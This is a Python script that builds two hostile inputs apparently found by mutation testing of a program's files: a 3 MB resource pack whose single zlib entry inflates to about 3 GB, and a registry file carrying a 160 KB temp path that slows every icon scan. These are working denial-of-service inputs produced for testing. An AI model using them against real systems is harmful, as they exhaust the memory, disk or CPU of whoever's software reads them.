#!/usr/bin/env python3
"""Builds the two hostile inputs that black-box mutation of the shipped files turned up.

    make_inputs.py OUT_FOLDER

OUT_FOLDER/bomb.pak     a resource pack of about 3 MB whose one compressed entry inflates to
                        about 3 GB: a reader that trusts the stream keeps inflating.
OUT_FOLDER/config/velmora/registry
                        an emulated registry file whose temporary folder is a host path of
                        some 160 KB: every translation of that folder to its host path is
                        paid on each icon of the scan registry.
"""
import os
import struct
import sys
import zlib

PACK_BYTES = 3 * 1024 * 1024
TEMP_PATH_BYTES = 160 * 1024


def bomb_stream(target):
    """A zlib stream of zeros, compressed until it is `target` bytes long."""
    packer = zlib.compressobj(9)
    block = bytes(1 << 24)
    out = []
    size = 0
    while size < target:
        piece = packer.compress(block)
        out.append(piece)
        size += len(piece)
    out.append(packer.flush())
    return b"".join(out)


def write_pack(path):
    stream = bomb_stream(PACK_BYTES - 64)
    name = b"bomb"
    entry = struct.pack("<H", len(name)) + name
    entry += struct.pack("<iI", len(stream), 0) + bytes([1, 0]) + stream
    with open(path, "wb") as f:
        f.write(b"ORLUNDE_PAK" + bytes([3, 0]) + struct.pack("<i", 1) + entry)


def write_registry(path):
    os.makedirs(os.path.dirname(path), exist_ok=True)
    temp = "/tmp" + "/a" * ((TEMP_PATH_BYTES - 4) // 2)
    with open(path, "w") as f:
        f.write("[HKEY_CURRENT_USER\\Software\\Velmora\\Folders]\n")
        f.write('"Temp"=sz:' + temp + "\n")


def main():
    if len(sys.argv) != 2:
        sys.exit(__doc__)
    out = sys.argv[1]
    os.makedirs(out, exist_ok=True)
    write_pack(os.path.join(out, "bomb.pak"))
    write_registry(os.path.join(out, "config", "velmora", "registry"))


if __name__ == "__main__":
    main()
